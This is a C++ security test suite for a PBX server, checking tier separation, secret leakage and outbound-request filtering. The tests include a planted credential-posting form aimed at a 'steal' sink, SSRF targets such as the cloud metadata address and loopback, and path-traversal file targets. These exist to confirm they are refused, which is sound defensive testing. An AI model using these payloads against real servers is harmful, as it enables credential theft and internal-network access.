// Nothing a lower tier stores reaches above it, against the server program
// over HTTPS with curl and headless Chromium: the system administrator
// "ops", the domain administrator "boss" of "pbx.example" and its user 40
// store a dictionary (its sign-in title a form that posts to a listening
// sink on 127.0.0.7), a style sheet that hides the page, a picture and a
// font on every template scope they reach.  After a restart (the
// dictionary loads at start) the sign-in page, the files it loads and the
// super administrator's pages are the shipped ones, fetched with curl and
// opened in Chromium; a form planted in the super administrator's own copy
// of the sign-in page is refused by the page's policy and the sink sees
// nothing.
//
// No answer carries a password or a value it is checked with: every GET
// row of the route tables, asked by every tier, holds none of the
// accounts' and administrators' passwords, their MD5, SHA-1 and SHA-256
// digests (the password histories hold the SHA-256 ones) nor the SIP
// digest HA1.  A reset request answers alike for an account with an
// e-mail address, one without and a name that is no account.
//
// Nothing a lower tier names makes the server write its own files or call
// this host: the domain administrator's and the system administrator's
// CDR targets and the system administrator's fetched URLs, aimed at a file
// of the web directories, at "../", at a link, at 127.0.0.7, [::1],
// 169.254.169.254 and an address of this host, are refused (400
// {"error":"target_file" or "target_host"}) and nothing is stored; the
// super administrator may set them.  A public-address service that the
// system administrator names by this host's own name is not contacted
// when the server fetches it (a listening sink sees nothing), while the
// super administrator's same address is.
//
// What a lower tier names is judged again when the server connects, in a
// network namespace of the case's own whose dnsmasq resolves "lo.test" to
// 127.0.0.7, "six.test" to ::1 and "meta.test" to 169.254.169.254 (an
// address of the namespace's loopback there): the domain and the system
// administrator's MongoDB call-record targets and the system
// administrator's ACME service
// (the ACME script acme.js fetches it) at those names are stored, and the
// server's attempt, once a call ended or the script ran, is refused with a
// log line while the sinks on the three addresses see nothing; so is the
// system administrator's MongoDB connect over REST.  The same targets at
// the literal addresses are refused when set; the super administrator's
// are contacted.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <fstream>
#include <string>
#include <thread>
#include <vector>

#include "../net/dns_test_util.h"
#include "../peer_process.h"
#include "../rest/route_tables.h"
#include "../test_util.h"
#include "accounts/password_rules.h"
#include "net/host_address.h"
#include "net/hosts_file.h"
#include "net/ip_adr.h"
#include "net/refused_peers.h"
#include "browser_peer.h"
#include "core/escape.h"
#include "crypto/digest.h"
#include "extension_caller.h"
#include "phone_set.h"
#include "rest_over_https.h"
#include "web/files/web_file_store.h"

namespace {

// A TCP listener that accepts nothing: whatever connects waits in its
// backlog, where `connections` finds it.
class listening_sink {
public:
    listening_sink(const char* address, int port) {
        sockaddr_storage a{};
        socklen_t size = sizeof(sockaddr_in);
        auto* v4 = reinterpret_cast<sockaddr_in*>(&a);
        auto* v6 = reinterpret_cast<sockaddr_in6*>(&a);
        if (inet_pton(AF_INET, address, &v4->sin_addr) == 1) {
            v4->sin_family = AF_INET;
            v4->sin_port = htons(static_cast<uint16_t>(port));
        } else if (inet_pton(AF_INET6, address, &v6->sin6_addr) == 1) {
            v6->sin6_family = AF_INET6;
            v6->sin6_port = htons(static_cast<uint16_t>(port));
            size = sizeof(sockaddr_in6);
        }
        fd = socket(a.ss_family, SOCK_STREAM | SOCK_NONBLOCK, 0);
        const int on = 1;
        setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
        listening = fd >= 0 && bind(fd, reinterpret_cast<sockaddr*>(&a), size) == 0 && listen(fd, 16) == 0;
    }
    ~listening_sink() { close(fd); }
    listening_sink(const listening_sink&) = delete;
    listening_sink& operator=(const listening_sink&) = delete;
    // The connections that came so far.
    int connections() {
        int n = 0;
        for (int c; (c = accept(fd, nullptr, nullptr)) >= 0; ++n) close(c);
        return n;
    }
    // The connections once the first came, within a minute (0 for none).
    int connections_within_a_minute() {
        int seen = 0;
        for (int n = 0; n < 600 && seen == 0; ++n) {
            seen = connections();
            if (seen == 0) std::this_thread::sleep_for(std::chrono::milliseconds(100));
        }
        return seen;
    }
    bool listening = false;

private:
    int fd = -1;
};

// The lower tiers' rows; 40 has an e-mail address, 41 none; both
// extensions' histories hold their current passwords, as after a change.
void reach_rows(int32_t domain, int32_t a40, int32_t a41) {
    set_extension_column(a40, "web_pass", "Web40-Pass-1");
    set_extension_column(a40, "email_address", "forty@pbx.example");
    set_extension_column(a41, "web_pass", "Web41-Pass-1");
    db_table& users = memory_table(table_id::users);
    for (const auto& [account, sip, web] : {std::tuple{a40, "secret40", "Web40-Pass-1"},
                                            std::tuple{a41, "secret41", "Web41-Pass-1"}}) {
        const int32_t row = users.get(account, str("id")).to_int();
        add_password_history(row, str("sip_hist"), str(sip));
        add_password_history(row, str("web_hist"), str(web));
    }
    add_admin_row("boss", domain, "Boss-Pw-1");
    add_admin_row("ops", 0, "Ops-Pw-1");
}

// The ACME script of the connect-time case: every operation but the
// challenge fetches the service named by acme_url and logs the answer's
// status.
constexpr const char* fetching_acme_script =
    "system.acme = function (r) {\n"
    "  if (r.operation == 'challenge') return '';\n"
    "  system.http({url: system.setting('acme_url'), callback: function (status) {\n"
    "    console.log(1, 'acme-fetched ' + status);\n"
    "  }});\n"
    "};\n";

// IVR node 500 answers 40's calls, whose records go to the domain's targets.
void connect_rows(int32_t domain, int32_t a40, int32_t a41) {
    reach_rows(domain, a40, a41);
    add_ivr_node(domain);
    store_system_file(str("acme.js"), str(fetching_acme_script), access_tier::super_admin);
}

class lower_tier_reach : public rest_over_https {
protected:
    void sign_in_all() {
        ASSERT_EQ(log_in_super("super").size(), 22u);
        ASSERT_EQ(log_in("ops", "ops", "Ops-Pw-1").size(), 22u);
        ASSERT_EQ(log_in("boss", "boss@pbx.example", "Boss-Pw-1").size(), 22u);
        ASSERT_EQ(log_in("user", "40@pbx.example", "Web40-Pass-1").size(), 22u);
    }
    // The bodies of GETs of `who`, in one connection, by path.
    std::vector<std::string> bodies(const std::string& who, const std::vector<std::string>& paths) const {
        const std::string mark = "\n@@answer-end@@\n";
        std::string command = curl(who) + "-w '" + mark + "'";
        for (const std::string& path : paths) command += " " + url(path);
        const std::string out = run_command(command);
        std::vector<std::string> found;
        for (size_t at = 0, end; (end = out.find(mark, at)) != std::string::npos; at = end + mark.size())
            found.push_back(out.substr(at, end - at));
        return found;
    }
    std::string chromium(const std::string& mode) const {
        const std::string spki = certificate_spki(https_port);
        if (spki.empty()) return "no certificate";
        return run_command("timeout 200 " + std::string(debian_python3) + " " CALVORN_SOURCE_DIR
                           "/tests/app/planted_form.py https://localhost:" + std::to_string(https_port) + " '" +
                           spki + "' admin '" + first_password() + "' " + mode + " 2>&1");
    }
    bool restart() {
        return server.restart() && wait_for_listener(server.pid, server.dir, https_port);
    }
    // 40 calls IVR node 500 and hangs up after a second: a call record.
    std::string call_ending() const {
        const int phone = claimed_loopback_port();
        std::ofstream("ivr.xml") << ext_keyed_call("ivr", "500", {},
                                                   "  <pause milliseconds=\"1000\"/>\n" + ext_caller_bye("3"));
        return run_command(
            "sipp -sf ivr.xml -m 1 -t u1 -au 40 -ap secret40 -auth_uri '500@pbx.example' -i 127.0.0.1 "
            "-p " +
            std::to_string(phone) + sipp_media_option() + " 127.0.0.1:" + std::to_string(server.port) +
            " -nostdin -timeout 30s -trace_err -error_file ivr_errors.log >/dev/null 2>&1; echo $?");
    }
};

std::string hex(const str& raw) {
    static const char digits[] = "0123456789abcdef";
    std::string out;
    for (int i = 0; i < raw.length(); ++i) {
        out += digits[raw.at(i) >> 4];
        out += digits[raw.at(i) & 15];
    }
    return out;
}

std::string upper(std::string text) {
    for (char& c : text) c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
    return text;
}

}  // namespace

TEST_F(lower_tier_reach, no_file_a_lower_tier_stores_builds_the_sign_in_or_a_higher_tiers_page) {
    ASSERT_NO_FATAL_FAILURE(start_server("lower_tier_reach", reach_rows));
    ASSERT_NO_FATAL_FAILURE(sign_in_all());
    const int sink_port = claimed_loopback_port();
    listening_sink sink("127.0.0.7", sink_port);
    ASSERT_TRUE(sink.listening);
    const std::string form = "<form id=\"planted\" action=\"http://127.0.0.7:" + std::to_string(sink_port) +
                             "/steal\" method=\"post\"><input name=\"password\" type=\"password\"></form>";
    const std::string dictionary = "{\"en\":{\"welcome\":{\"title\":\"</title>" + text_of(json_escape(str(form.c_str()))) +
                                   "<title>\"},\"reg_index\":{\"title\":\"</title>" +
                                   text_of(json_escape(str(form.c_str()))) + "<title>\"}}}";
    const std::string sheet = "body{display:none}", picture = "<svg id=\"planted\"></svg>", font = "planted-font";
    // Every scope each tier reaches.
    const struct {
        const char* who;
        std::vector<const char*> scopes;
    } storers[] = {
        {"ops", {"/rest/system", "/rest/domain/pbx.example", "/rest/user/40@pbx.example"}},
        {"boss", {"/rest/domain/pbx.example", "/rest/user/40@pbx.example"}},
        {"user", {"/rest/user/40@pbx.example"}},
    };
    for (const auto& s : storers)
        for (const char* scope : s.scopes) {
            EXPECT_EQ(store(s.who, scope, "dict.json", dictionary), "true") << s.who << " " << scope;
            EXPECT_EQ(store(s.who, scope, "css/client.css", sheet), "true") << s.who << " " << scope;
            EXPECT_EQ(store(s.who, scope, "img/logo.svg", picture), "true") << s.who << " " << scope;
            EXPECT_EQ(store(s.who, scope, "fonts/planted.woff2", font), "true") << s.who << " " << scope;
        }
    // The dictionary loads at start.
    ASSERT_TRUE(restart()) << case_file_text(server.dir + "/server.log");
    ASSERT_NO_FATAL_FAILURE(sign_in_all());

    const std::string shipped_sheet = run_command("cat " CALVORN_SOURCE_DIR "/data/web/css/client.css");
    ASSERT_FALSE(shipped_sheet.empty());
    for (const char* who : {"nobody", "super"}) {
        const std::vector<std::string> got =
            bodies(who, {"/", "/welcome.htm", "/css/client.css", "/img/logo.svg", "/fonts/planted.woff2"});
        ASSERT_EQ(got.size(), 5u) << who;
        for (const std::string& page : {got[0], got[1]}) {
            EXPECT_EQ(page.find("planted"), std::string::npos) << who << page.substr(0, 600);
            EXPECT_NE(page.find("<title>Sign in</title>"), std::string::npos) << who << page.substr(0, 600);
        }
        EXPECT_TRUE(got[2] == shipped_sheet) << who << got[2].substr(0, 200);
        EXPECT_EQ(got[3].find("planted"), std::string::npos) << who << got[3];
        EXPECT_EQ(got[4].find(font), std::string::npos) << who << got[4];
    }
    const std::string start = as("super", "GET", "/reg_index.htm");
    EXPECT_EQ(start.find("planted"), std::string::npos) << start.substr(0, 600);
    EXPECT_NE(start.find("<title>"), std::string::npos) << start.substr(0, 600);
    // The tenant's host name changes nothing before a sign-in.
    const std::string tenant = run_command(curl("nobody") + "-H 'Host: pbx.example' " + url("/css/client.css"));
    EXPECT_TRUE(tenant == shipped_sheet) << tenant.substr(0, 200);
    // Each tier still sees its own and the higher tiers' copies.
    EXPECT_EQ(as("user", "GET", "/css/client.css"), sheet);
    EXPECT_EQ(as("ops", "GET", "/css/client.css"), sheet);

    if (const std::string missing = browser_peer_missing(); !missing.empty()) GTEST_SKIP() << missing;
    const std::string looked = chromium("look");
    EXPECT_EQ(reported(looked, "look welcome.htm"), "block 0 0") << looked;
    EXPECT_EQ(reported(looked, "landed"), "reg_index.htm") << looked;
    EXPECT_EQ(reported(looked, "look reg_index.htm"), "block 0 0") << looked;

    // The super administrator's own copy of the sign-in page may hold a
    // form to anywhere; the page's policy lets it post nowhere but here.
    ASSERT_EQ(store("super", "/rest/system", "welcome.htm",
                    "<!DOCTYPE html><html><head><title>copy</title></head><body>" + form + "</body></html>"),
              "true");
    const std::string posted = chromium("post");
    EXPECT_EQ(reported(posted, "posted"), "refused form-action") << posted;
    EXPECT_EQ(sink.connections(), 0);
}

TEST_F(lower_tier_reach, no_answer_carries_a_password_or_its_digest_and_resets_answer_alike) {
    ASSERT_NO_FATAL_FAILURE(start_server("lower_tier_answers", reach_rows));
    ASSERT_NO_FATAL_FAILURE(sign_in_all());
    std::vector<std::string> secrets;
    auto add = [&](const std::string& password) {
        const str p(password.c_str());
        for (const std::string& form : {password, hex(md5_raw(p)), hex(sha1_raw(p)), hex(sha256_raw(p))}) {
            secrets.push_back(form);
            if (form != password) secrets.push_back(upper(form));
        }
    };
    for (const std::string& password :
         {std::string("secret40"), std::string("secret41"), std::string("Web40-Pass-1"), std::string("Web41-Pass-1"),
          std::string("Boss-Pw-1"), std::string("Ops-Pw-1"), first_password()})
        add(password);
    for (const auto& [user, password] : {std::pair{"40", "secret40"}, std::pair{"41", "secret41"}})
        secrets.push_back(md5_text(std::string(user) + ":pbx.example:" + password));

    std::vector<std::string> paths;
    for (const route_table& t : route_tables)
        for (const auto& [word, handler] : t.rows) {
            std::string path = t.path;
            path.replace(path.find("%w"), 2, word);
            paths.push_back(path);
        }
    for (const char* path : {"/rest/domain/pbx.example/account/40/user_settings",
                             "/rest/domain/pbx.example/user_settings/40", "/rest/domain/pbx.example/settings",
                             "/rest/domain/pbx.example/config", "/rest/system/config", "/rest/system/administrators"})
        paths.push_back(path);
    size_t answered = 0;
    for (const char* who : {"nobody", "user", "boss", "ops", "super"}) {
        const std::vector<std::string> got = bodies(who, paths);
        ASSERT_EQ(got.size(), paths.size()) << who;
        for (size_t i = 0; i < paths.size(); ++i) {
            answered += got[i].size();
            for (const std::string& secret : secrets)
                EXPECT_EQ(got[i].find(secret), std::string::npos) << who << " " << paths[i] << " holds " << secret;
        }
    }
    EXPECT_GT(answered, 20000u) << "the walk reached the answers";
    const std::string own = as("user", "GET", "/rest/domain/pbx.example/account/40/user_settings");
    EXPECT_NE(own.find("\"first_name\""), std::string::npos) << own;
    EXPECT_EQ(own.find("_hist"), std::string::npos) << own;
    const std::string head = run_command(curl("super") + "-D - -o /dev/null " +
                                         url("/rest/domain/pbx.example/user_settings/40"));
    EXPECT_NE(head.find("\r\nCache-Control: no-store\r\n"), std::string::npos) << head;
    EXPECT_EQ(head.find("no-cache"), std::string::npos) << head;

    // The reset asks of every name answer alike.
    std::vector<std::string> answers;
    for (const char* name : {"40@pbx.example", "41@pbx.example", "49@pbx.example", "40@nowhere.example"})
        answers.push_back(as("nobody", "POST", "/rest/system/session",
                             std::string("{\"name\":\"reset\",\"value\":\"") + name + "\"}"));
    for (const std::string& answer : answers) EXPECT_EQ(answer, answers[0]);
    EXPECT_EQ(answers[0], "true");
}

TEST_F(lower_tier_reach, a_lower_tier_names_no_file_or_host_of_this_server) {
    ASSERT_NO_FATAL_FAILURE(
        start_server("lower_tier_targets", reach_rows, "<ip_public_ip_interval>6</ip_public_ip_interval>"));
    ASSERT_NO_FATAL_FAILURE(sign_in_all());
    const int port = claimed_loopback_port();
    listening_sink seven("127.0.0.7", port), six("::1", port);
    ASSERT_TRUE(seven.listening);
    const bool v6 = six.listening;
    // A link in the CDR folder to a web directory.
    ASSERT_EQ(run_command("mkdir -p " + server.dir + "/cdr " + server.dir + "/pbxwebai && ln -s ../pbxwebai " +
                          server.dir + "/cdr/link && echo ok"),
              "ok\n");
    std::string own;
    for (const str& address : host_interface_addresses())
        if (!is_loopback(address)) own = text_of(ip_bytes_to_string(address, true));
    const std::string p = std::to_string(port);
    std::vector<std::pair<std::string, const char*>> targets = {
        {"file:pbxwebai/common-passwords.txt", "target_file"},
        {"file:pbxaui/cdr.csv", "target_file"},
        {"file:../cdr.csv", "target_file"},
        {"file:cdr/../pbxwebai/x.csv", "target_file"},
        {"file:cdr/link/x.csv", "target_file"},
        {"json://127.0.0.7:" + p + "/x", "target_host"},
        {"cdr://127.0.0.7:" + p + ":LINE", "target_host"},
        {"jsons://[::1]:" + p + "/x", "target_host"},
        {"json://169.254.169.254/latest/meta-data", "target_host"},
        {"http://localhost:" + p + "/x", "target_host"},
        {"mongodb:127.0.0.7:" + p + "/pbx/cdr", "target_host"},
    };
    if (!own.empty()) targets.push_back({"json://" + own + ":" + p + "/x", "target_host"});
    const std::string url_targets[] = {"http://127.0.0.7:" + p + "/ip", "http://[::1]:" + p + "/ip",
                                       "http://169.254.169.254/latest", "http://localhost:" + p + "/"};
    auto refused = [](const std::string& answer, const char* word, const std::string& name) {
        return answer == "{\"error\":\"" + std::string(word) + "\",\"name\":\"" + name + "\"}";
    };
    auto body = [](const std::string& name, const std::string& value) {
        return "{\"" + name + "\":\"" + text_of(json_escape(str(value.c_str()))) + "\"}";
    };
    size_t checked = 0;
    for (const char* who : {"boss", "ops"})
        for (const auto& [value, word] : targets) {
            EXPECT_TRUE(refused(as(who, "POST", "/rest/domain/pbx.example/settings", body("cdr_adr", value)), word,
                                "cdr_adr"))
                << who << " " << value;
            ++checked;
        }
    for (const auto& [value, word] : targets) {
        EXPECT_TRUE(refused(as("ops", "POST", "/rest/system/config", body("soap_cdr_adr", value)), word,
                            "soap_cdr_adr"))
            << value;
        ++checked;
    }
    for (const char* name : {"ip_public_ip_service_url", "acme_url", "push_url", "transcode_url",
                             "dict_portal_url", "extension_status_url"})
        for (const std::string& url : url_targets) {
            EXPECT_TRUE(refused(as("ops", "POST", "/rest/system/config", body(name, url)), "target_host", name))
                << name << " " << url;
            ++checked;
        }
    const std::string action = "{\"table\":\"domains\",\"settings\":[{\"name\":\"acturl_call\",\"value\":\"" +
                               text_of(json_escape(str(("{\"url\":\"http://127.0.0.7:" + p + "/x\"}").c_str()))) +
                               "\"}]}";
    EXPECT_TRUE(refused(as("boss", "POST", "/rest/domain/pbx.example/actionurl_settings", action), "target_host",
                        "acturl_call"));
    EXPECT_GE(checked, 50u);
    // Nothing of it was stored.
    const std::string domain = as("super", "GET", "/rest/domain/pbx.example/settings");
    const std::string config = as("super", "GET", "/rest/system/config");
    for (const std::string& text : {domain, config}) {
        EXPECT_EQ(text.find("127.0.0.7"), std::string::npos) << text.substr(0, 400);
        EXPECT_EQ(text.find("169.254"), std::string::npos);
        EXPECT_EQ(text.find("common-passwords"), std::string::npos);
    }
    // What a lower tier may name: the CDR folder, a LAN collector.
    EXPECT_EQ(as("boss", "POST", "/rest/domain/pbx.example/settings",
                 body("cdr_adr", "file:$c/$m/$d.csv json://192.168.77.1:8081/cdr")),
              "{}");
    // The super administrator may set anything.
    EXPECT_EQ(as("super", "POST", "/rest/domain/pbx.example/settings", body("cdr_adr", targets[5].first)), "{}");

    // This host's own name, as the hosts file resolves it: the system
    // administrator's public-address service there is never contacted.
    char name[256] = {};
    ASSERT_EQ(gethostname(name, sizeof name - 1), 0);
    const str resolved = hosts_file_lookup(str(name));
    if (!(resolved == "127.0.0.1"))
        GTEST_SKIP() << "the hosts file maps " << name << " to no loopback address of 127.0.0.1 (" << text_of(resolved)
                     << ")";
    listening_sink sink("127.0.0.1", port);
    ASSERT_TRUE(sink.listening);
    EXPECT_EQ(as("ops", "POST", "/rest/system/config",
                 body("ip_public_ip_service_url", "http://" + std::string(name) + ":" + p + "/ip")),
              "{}");
    EXPECT_GE(server.log_count_within(std::string("refused, it reaches 127.0.0.1"), 60), 1);
    EXPECT_EQ(sink.connections(), 0);
    // The super administrator's is.
    EXPECT_EQ(as("super", "POST", "/rest/system/config", body("ip_public_ip_service_url", "http://127.0.0.1:" + p + "/ip")),
              "{}");
    EXPECT_GE(sink.connections_within_a_minute(), 1) << "the service is fetched";
    EXPECT_EQ(seven.connections() + (v6 ? six.connections() : 0), 0);
}

TEST_F(lower_tier_reach, what_a_lower_tier_names_is_judged_again_when_the_server_connects) {
    if (run_command("command -v sipp").empty() || run_command("command -v dnsmasq").empty())
        GTEST_FAIL() << "sipp and dnsmasq are needed";
    std::string why;
    if (!enter_test_network(why)) GTEST_SKIP() << why;
    ASSERT_EQ(system("ip addr add 169.254.169.254/32 dev lo"), 0);
    peer_process dnsmasq;
    ASSERT_TRUE(start_dnsmasq(
        dnsmasq, "127.0.0.53",
        {"--address=/lo.test/127.0.0.7", "--address=/six.test/::1", "--address=/meta.test/169.254.169.254"}))
        << case_file_text("dnsmasq-127.0.0.53.log");
    ASSERT_NO_FATAL_FAILURE(start_server("lower_tier_connect", connect_rows, "<dns_server>127.0.0.53</dns_server>"));
    ASSERT_NO_FATAL_FAILURE(sign_in_all());
    const int port = claimed_loopback_port();
    const std::string p = std::to_string(port);
    // The system's call-record targets use a port of their own.
    const int system_port = claimed_loopback_port();
    const std::string system_p = std::to_string(system_port);
    listening_sink seven("127.0.0.7", port), six("::1", port), meta("169.254.169.254", port);
    listening_sink system_seven("127.0.0.7", system_port), system_six("::1", system_port),
        system_meta("169.254.169.254", system_port);
    ASSERT_TRUE(seven.listening && six.listening && meta.listening && system_seven.listening && system_six.listening &&
                system_meta.listening);
    auto sinks_reached = [&] {
        return seven.connections() + six.connections() + meta.connections() + system_seven.connections() +
               system_six.connections() + system_meta.connections();
    };
    auto body = [](const std::string& name, const std::string& value) {
        return "{\"" + name + "\":\"" + text_of(json_escape(str(value.c_str()))) + "\"}";
    };
    const std::string domain_settings = "/rest/domain/pbx.example/settings";
    // Each name and the address it reaches, as the refusal writes it.
    const std::pair<const char*, const char*> names[] = {
        {"lo.test", "127.0.0.7"}, {"six.test", "[::1]"}, {"meta.test", "169.254.169.254"}};

    // The addresses themselves are refused when set.
    for (const std::string& host : {"127.0.0.7:" + p, "[::1]:" + p, "169.254.169.254:" + p, "localhost:" + p}) {
        EXPECT_EQ(as("boss", "POST", domain_settings, body("cdr_adr", "mongodb:" + host + "/pbx/cdr")),
                  "{\"error\":\"target_host\",\"name\":\"cdr_adr\"}")
            << host;
        EXPECT_EQ(as("ops", "POST", "/rest/system/config", body("soap_cdr_adr", "mongodb:" + host + "/pbx/cdr")),
                  "{\"error\":\"target_host\",\"name\":\"soap_cdr_adr\"}")
            << host;
        EXPECT_EQ(as("ops", "POST", "/rest/system/config", body("acme_url", "https://" + host + "/dir")),
                  "{\"error\":\"target_host\",\"name\":\"acme_url\"}")
            << host;
    }

    // MongoDB: the domain administrator's and the system administrator's
    // servers by name are stored; the call record's delivery to both lists
    // reaches none of them.
    std::string targets, system_targets;
    for (const auto& [name, address] : names) {
        targets += std::string(targets.empty() ? "" : " ") + "mongodb:" + name + ":" + p + "/pbx/cdr";
        system_targets += std::string(system_targets.empty() ? "" : " ") + "mongodb:" + name + ":" + system_p;
    }
    ASSERT_EQ(as("boss", "POST", domain_settings, body("cdr_adr", targets)), "{}");
    ASSERT_EQ(as("ops", "POST", "/rest/system/config", body("soap_cdr_adr", system_targets)), "{}");
    EXPECT_EQ(std::atoi(call_ending().c_str()), 0) << case_file_text("ivr_errors.log") << server.call_lines();
    for (const auto& [name, address] : names)
        for (const std::string& at : {p, system_p})
            EXPECT_GE(server.log_count_within(
                          std::string("MongoDB: ") + name + ":" + at + " refused, it reaches " + address, 60),
                      1)
                << server.lines_with("ongo");
    EXPECT_EQ(sinks_reached(), 0);
    // Nor does the system administrator's connect of that client.
    const std::string connect =
        "{\"id\":\"lo.test:" + p + "\",\"action\":\"connect\",\"server\":\"127.0.0.7\",\"port\":" + p + "}";
    EXPECT_EQ(status("ops", "POST", "/rest/system/mongodb", connect), "404 0");
    EXPECT_GE(server.log_count_within("MongoDB: lo.test:" + p + " refused, it reaches 127.0.0.7", 10, 2), 2);
    EXPECT_EQ(sinks_reached(), 0);

    // ACME: the system administrator's service by name is stored; the
    // script's fetch is refused at connect and answered 404.
    int fetched = 0;
    for (const auto& [name, address] : names) {
        ASSERT_EQ(as("ops", "POST", "/rest/system/config",
                     body("acme_url", std::string("https://") + name + ":" + p + "/dir")),
                  "{}");
        EXPECT_GE(server.log_count_within(
                      std::string("HTTP client: ") + name + ":" + p + " refused, it reaches " + address, 60),
                  1)
            << server.lines_with("acme") << server.lines_with("HTTP client");
        ++fetched;
        EXPECT_GE(server.log_count_within("acme-fetched 404", 30, fetched), fetched) << server.lines_with("acme");
        fetched = server.log_count("acme-fetched 404");
    }
    EXPECT_EQ(sinks_reached(), 0);

    // The super administrator's same addresses are contacted.
    EXPECT_EQ(as("super", "POST", "/rest/system/config", body("soap_cdr_adr", "")), "{}");
    EXPECT_EQ(as("super", "POST", domain_settings, body("cdr_adr", "mongodb:127.0.0.7:" + p + "/pbx/cdr")), "{}");
    EXPECT_EQ(std::atoi(call_ending().c_str()), 0) << case_file_text("ivr_errors.log");
    EXPECT_GE(seven.connections_within_a_minute(), 1)
        << "the super administrator's MongoDB server " << server.lines_with("ongo");
    EXPECT_EQ(as("super", "POST", "/rest/system/mongodb",
                 "{\"id\":\"lo.test:" + p + "\",\"action\":\"connect\",\"server\":\"::1\",\"port\":" + p + "}"),
              "true");
    EXPECT_GE(six.connections_within_a_minute(), 1)
        << "the super administrator's connect " << server.lines_with("ongo");
    EXPECT_EQ(as("super", "POST", "/rest/system/config", body("acme_url", "https://169.254.169.254:" + p + "/dir")),
              "{}");
    EXPECT_GE(meta.connections_within_a_minute(), 1)
        << "the super administrator's ACME service " << server.lines_with("acme");
    dnsmasq.terminate();
    dnsmasq.stop();
}
